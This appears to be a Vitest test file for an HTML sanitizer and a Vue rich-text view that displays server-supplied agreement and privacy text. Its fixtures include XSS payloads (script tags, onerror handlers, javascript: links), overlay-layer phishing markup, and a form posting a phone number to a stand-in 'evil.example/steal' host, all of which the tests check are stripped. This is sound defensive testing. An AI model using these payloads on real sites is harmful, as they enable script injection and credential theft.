// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { flushPromises } from '@vue/test-utils'
import { mountWithApp } from '@/testing/mount'
import richTextView from './richTextView.vue'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml', () => {
  // Where only a link's address is refused, the element and its text stay. Without an href it also
  // gets no target or rel, hence the bare a element expected.
  it.each([
    ['a script element', '<p>条款</p><script>window.hacked = 1</script>', '<p>条款</p>'],
    ['an event attribute', '<img src="https://static.lilan.example/a.png" onerror="window.hacked = 1">', '<img src="https://static.lilan.example/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点此</a>', '<a>点此</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">点此</a>', '<a>点此</a>'],
    ['a style element', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
  ])('removes %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it('keeps the formatting of an agreement and opens web links outside the app', () => {
    const html = '<h3 style="text-align:center">用户协议</h3><p><strong>第一条</strong> 总则</p><a href="https://www.lilan.example/rules">规则</a>'
    // Compared as an exact string, so the order counts too: target is added before rel, and kept
    // styles are written as name:value without a space.
    expect(sanitizeHtml(html)).toBe(
      '<h3 style="text-align:center">用户协议</h3><p><strong>第一条</strong> 总则</p><a href="https://www.lilan.example/rules" target="_blank" rel="noopener noreferrer">规则</a>',
    )
  })

  // Reads the result back through the DOM, for checks on single style properties whose written
  // form may differ from the input, such as a shorthand split into its parts.
  const parsed = (html: string) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    return box
  }

  // A style attribute with no text styling left is removed altogether, not left empty. A kept
  // colour comes back as the parser writes it: #e60012 becomes rgb(230, 0, 18). Forms and buttons
  // lose their element but keep their text, while an iframe leaves nothing behind.
  it.each([
    [
      'a position:fixed layer over the title bar',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">领取奖励</div>',
      '<div>领取奖励</div>',
    ],
    [
      'positioning beside kept text styling',
      '<p style="position:absolute; top:-40px; color:#e60012; margin-top:-200px; transform:translateY(-100px)">注意</p>',
      '<p style="color:rgb(230, 0, 18)">注意</p>',
    ],
    ['a form posting to another host', '<form action="https://evil.example/steal" method="post">手机号</form>', '手机号'],
    ['its fields and buttons', '<p>验证码<input name="code" value=""><button type="submit">提交</button></p>', '<p>验证码提交</p>'],
    ['an iframe', '<p>视频</p><iframe src="https://evil.example/"></iframe>', '<p>视频</p>'],
    ['a class borrowing the app’s fixed bars', '<div class="submit-bar van-overlay">立即领取</div>', '<div>立即领取</div>'],
  ])('drops %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it('keeps colour, bold, size, alignment and decoration', () => {
    const box = parsed(
      '<p style="color:#e60012;font-weight:bold;font-size:18px;text-align:center;text-decoration:underline;position:relative">第三条</p><strong>免责声明</strong>',
    )
    const p = box.querySelector('p')!
    expect(p.style.color).toBe('rgb(230, 0, 18)')
    expect(p.style.fontWeight).toBe('bold')
    expect(p.style.fontSize).toBe('18px')
    expect(p.style.textAlign).toBe('center')
    // Checked with toContain because the property may read back with more than the line keyword.
    expect(p.style.textDecoration).toContain('underline')
    expect(p.style.position).toBe('')
    expect(box.querySelector('strong')!.textContent).toBe('免责声明')
  })

  // Empty input returns before the purifier is built, so null and undefined never become the words
  // "null" or "undefined" on the screen.
  it.each([[''], [null], [undefined]])('gives the empty text for %s', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('richTextView', () => {
  it('never runs what the server HTML carries', async () => {
    // Put on the window because the inline handler and the script in the HTML look it up there; a
    // call from either would be recorded.
    const ran = vi.fn()
    ;(window as unknown as { ran: () => void }).ran = ran
    const wrapper = mountWithApp(richTextView, {
      props: { nodes: '<p>隐私政策</p><img src="x" onerror="window.ran()"><script>window.ran()</script>' },
      attachTo: document.body,
    })
    // Lets pending promise work settle before checking, so a late call would still count.
    await flushPromises()
    expect(ran).not.toHaveBeenCalled()
    expect(wrapper.find('p').text()).toBe('隐私政策')
    // Looks for the attribute itself as well, since a handler left in place could stay silent
    // merely because its event had not fired yet.
    expect(wrapper.html()).not.toContain('onerror')
    wrapper.unmount()
  })
})
